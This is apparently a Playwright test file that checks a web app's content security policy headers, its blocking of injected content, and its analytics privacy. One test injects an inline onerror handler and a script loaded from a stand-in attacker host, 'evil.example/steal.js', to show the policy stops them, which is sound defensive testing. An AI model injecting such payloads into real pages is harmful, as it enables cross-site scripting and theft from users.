/*
 * Checks the content security policy from three sides: the text in the built page and the headers,
 * its effect on injected content, and what analytics queue on a page whose address holds an
 * e-mail. The first test needs no browser page and works on the raw response. The second relies on
 * the policyViolations fixture, which gathers reports while the page runs and which the test
 * empties at the end.
 */
import { policyOfPage } from '../scripts/content_security_policy';
import { expect, test } from './support/test';

test.describe('the content security policy', () => {
  test('the built page carries it, and the preview server sends it with frame-ancestors', async ({
    request,
  }) => {
    const response = await request.get('/');
    const meta = policyOfPage(await response.text());
    expect(meta).toBeDefined();
    // The header must be the page's policy plus frame-ancestors. Browsers ignore that directive in
    // a meta element, so only the header can enforce it.
    expect(response.headers()['content-security-policy']).toBe(`${meta}; frame-ancestors 'none'`);
    expect(response.headers()).toMatchObject({
      'x-content-type-options': 'nosniff',
      'referrer-policy': 'strict-origin',
      'cross-origin-opener-policy': 'same-origin-allow-popups',
    });
    // Splits the policy into a map from directive name to sources: "worker-src 'self' blob:"
    // becomes the key worker-src with the list 'self' and blob:.
    const directives = Object.fromEntries(
      meta!.split('; ').map((directive) => [directive.split(' ')[0], directive.split(' ').slice(1)]),
    );
    // Further script sources are allowed here, while the toEqual checks below demand the exact
    // list.
    expect(directives['script-src']).toEqual(expect.arrayContaining(["'self'", "'wasm-unsafe-eval'"]));
    expect(directives['script-src']).not.toContain("'unsafe-inline'");
    expect(directives['default-src']).toEqual(["'none'"]);
    expect(directives['style-src']).not.toContain("'unsafe-inline'");
    expect(directives['object-src']).toEqual(["'none'"]);
    expect(directives['base-uri']).toEqual(["'none'"]);
    expect(directives['form-action']).toEqual(["'none'"]);
    expect(directives['worker-src']).toEqual(["'self'", 'blob:']);
  });

  test('a script slipped into the page does not run, and the watch of every test reports it', async ({
    page,
    policyViolations,
  }) => {
    await page.goto('/');
    await expect(page.getByTestId('app_root')).toBeVisible();
    await page.evaluate(() => {
      const holder = document.createElement('div');
      // The empty data address is not an image, so loading it fails and would fire the inline
      // handler. With the foreign script below, that makes the two violations awaited.
      holder.innerHTML = '<img src="data:," onerror="window.__injectedRan = true">';
      document.body.append(holder);
      const script = document.createElement('script');
      script.src = 'https://evil.example/steal.js';
      document.head.append(script);
    });
    await expect.poll(() => policyViolations.length).toBeGreaterThanOrEqual(2);
    // The reports show that the policy stepped in; the missing flag shows that the handler really
    // did not run.
    expect(await page.evaluate(() => '__injectedRan' in window)).toBe(false);
    expect(policyViolations.join('\n')).toMatch(/inline event handler/);
    expect(policyViolations.join('\n')).toMatch(/evil\.example\/steal\.js/);
    // Seen and shown: what this test was for.
    policyViolations.length = 0;
  });

  test('analytics send no page view of their own and no address with the e-mail of the code page', async ({
    page,
  }) => {
    // Encoding turns the @ into %40, and the last check looks for both forms.
    await page.goto(`/signUp/confirmation?email=${encodeURIComponent('ana@club.example')}`);
    await expect(page.getByTestId('app_root')).toBeVisible();
    const dataLayer = () =>
      page.evaluate(() => JSON.stringify((window as unknown as { dataLayer?: unknown[] }).dataLayer ?? []));
    // An empty queue would pass the check for a missing address without proving anything, so the
    // config entry is awaited first, for up to 20 seconds.
    await expect.poll(dataLayer, { timeout: 20_000 }).toMatch(/"config"/);
    const sent = await dataLayer();
    expect(sent).toContain('"send_page_view":false');
    expect(sent).not.toMatch(/ana%40club|ana@club|email=/);
  });
});
